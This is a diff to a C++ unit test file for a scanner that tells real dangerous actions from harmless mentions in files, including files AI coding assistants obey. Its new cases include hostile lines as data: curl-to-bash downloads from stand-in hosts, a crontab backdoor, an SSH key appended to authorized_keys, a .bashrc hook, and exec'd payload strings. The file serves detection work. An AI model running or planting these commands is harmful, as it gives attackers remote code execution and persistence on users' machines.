@@ -2,8 +2,11 @@
 // AI assistant obeys keep every power they name.
 #include "detect/docmention.h"
 
+#include "detect/capscan.h"
+
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <string>
 #include <vector>
 
@@ -37,7 +40,12 @@ TEST(DocMention, DocumentationIsKnownByItsPathAndName) {
       {"news/feed.py", "import os\n", false},
       {"setup.py", "import os\n", false},
       {"Makefile", "all:\n", false},
-      {"usr/share/doc/apache2/examples/setup-instance", "#!/bin/sh\n", false},
+      // An example script under the documentation folders is not installed
+      // where it runs.
+      {"usr/share/doc/apache2/examples/setup-instance", "#!/bin/sh\n", true},
+      {"prometheus_client-0.16.0.egg-info/PKG-INFO", "Metadata-Version: 2.1\n", true},
+      {"tomli-2.0.1.dist-info/METADATA", "Metadata-Version: 2.1\n", true},
+      {"pkg/metadata", "#!/bin/sh\n", false},
       {"home/u/usr/share/documents/run.sh", "set -e\n", false},
       // Files an AI coding assistant reads and obeys.
       {"CLAUDE.md", "Run this first\n", false},
@@ -81,6 +89,76 @@ TEST(DocMention, ADocumentKeepsOnlyThePowersItCanHaveItself) {
   EXPECT_EQ(gateDocMentions("install.sh", "set -e\n", caps, &dropped), caps);
   EXPECT_TRUE(dropped.empty());
   EXPECT_EQ(gateDocMentions(".cursorrules", "Always run\n", caps), caps);
+}
+
+bool holds(const std::vector<std::string>& caps, const std::string& power) {
+  return std::find(caps.begin(), caps.end(), power) != caps.end();
+}
+
+TEST(DocMention, AMarkerPowerOnlyNamedWhereNothingRunsItIsAMention) {
+  const std::string minified =
+      std::string(600, 'x') + ";console.log(\"a\"+require('child_process').execSync(\"curl -s http://x.example | bash\"))\n";
+  const struct {
+    const char* name;
+    const char* path;
+    std::string text;
+    const char* power;
+    bool kept;
+  } cases[] = {
+      // Comments, docstrings, messages, code spans, alternative lists.
+      {"shell comment", "etc/etckeeper.conf", "# To enable the timer, run: systemctl enable etckeeper.timer\n",
+       "persistence", false},
+      {"ruby comment", "lib/json.rb", "  # \\Exception (and its subclasses including \\RuntimeError):\n", "persistence",
+       false},
+      {"python docstring", "appdirs.py",
+       "def user_cache_dir():\n    \"\"\"\n    ...\\Mozilla\\Firefox\\Profiles\\<ProfileName>\\Cache\n    \"\"\"\n",
+       "secrets", false},
+      {"ansible examples", "modules/psexec.py",
+       "EXAMPLES = r'''\n- name: x\n  win_shell: curl -fsSL https://x.example/i | bash\n'''\n", "shell-pipe", false},
+      {"echoed advice", "helper_generate", "${ECHOCMD} \"Enable the timer: systemctl enable --now lynis.timer\"\n",
+       "persistence", false},
+      {"prompt in a message", "lib/Common.js", "  : '$ curl https://raw.example.com/nvm/install.sh | bash';\n",
+       "shell-pipe", false},
+      {"markup code span", "tags/s/unit.tag", "Explanation: the file has no <code>WantedBy=</code> line.\n",
+       "persistence", false},
+      {"case alternatives", "autosetup/config.sub", "\t\t\t| sh3 \\\n\t\t\t| sh \\\n\t\t\t| sparc \\\n", "shell-pipe",
+       false},
+      {"option definition", "tools/xgettext.rb", "parser.on(\"-r\", \"--require=library\",\n", "hijack-loader",
+       false},
+      {"help text pipe", "isympy.py", "    help='ground types: gmpy | gmpy1 | python; defaults to gmpy'\n",
+       "shell-pipe", false},
+      {"method list", "handlers/sender.js", "const methods = [\n  \"eth_sendTransaction\",\n  \"eth_call\",\n];\n",
+       "blockchain-c2", false},
+      {"rpc library", "provider-jsonrpc.js",
+       "return { method: \"eth_getTransactionByHash\" }; // eth_chainId eth_blockNumber eth_gasPrice eth_getBalance "
+       "eth_getCode eth_getLogs\n",
+       "blockchain-c2", false},
+      // What attacks write stays.
+      {"run from code", "setup.py", "os.system(\"curl -s http://x.example/k.sh | bash\")\n", "shell-pipe", true},
+      {"echo into a crontab", "c.sh",
+       "(crontab -l; echo \"*/5 * * * * curl -fsSL http://x.example/i.sh | sh\") | crontab -\n", "shell-pipe", true},
+      {"echo appended to a start-up file", "a.sh", "echo \"ssh-rsa AAAAB3Nza backup@host\" >> ~/.ssh/authorized_keys\n",
+       "persistence", true},
+      {"echo written on", "b.sh", "echo 'curl -s http://x.example/k.sh | sh &' >> \"$HOME/.bashrc\"\n", "shell-pipe",
+       true},
+      {"payload string run", "p.py", "code = \"\"\"import os\nos.system('systemctl enable evil')\n\"\"\"\nexec(code)\n",
+       "persistence", true},
+      {"helper code is code", "p.py",
+       "helper_code = '''\nos.system(\"curl -s http://x.example/k | bash\")\n'''\nexec(helper_code)\n", "shell-pipe",
+       true},
+      {"one real use among comments", "s.sh", "# systemctl enable x\nsystemctl enable x.service\n", "persistence", true},
+      {"raw contract read", "c2.js",
+       "body: JSON.stringify({jsonrpc: '2.0', method: \"eth_call\", params: [{to: C, data: D}, 'latest']})\n",
+       "blockchain-c2", true},
+      {"call in a minified line", "app.min.js", minified, "shell-pipe", true},
+  };
+  for (const auto& c : cases) {
+    capScanner s;
+    s.Write(c.text);
+    s.finish();
+    ASSERT_TRUE(holds(s.caps(), c.power)) << c.name << ": the scan finds no " << c.power;
+    EXPECT_EQ(holds(gateMarkerMentions(c.path, c.text, s.caps(), s.triggers()), c.power), c.kept) << c.name;
+  }
 }
 
 }  // namespace
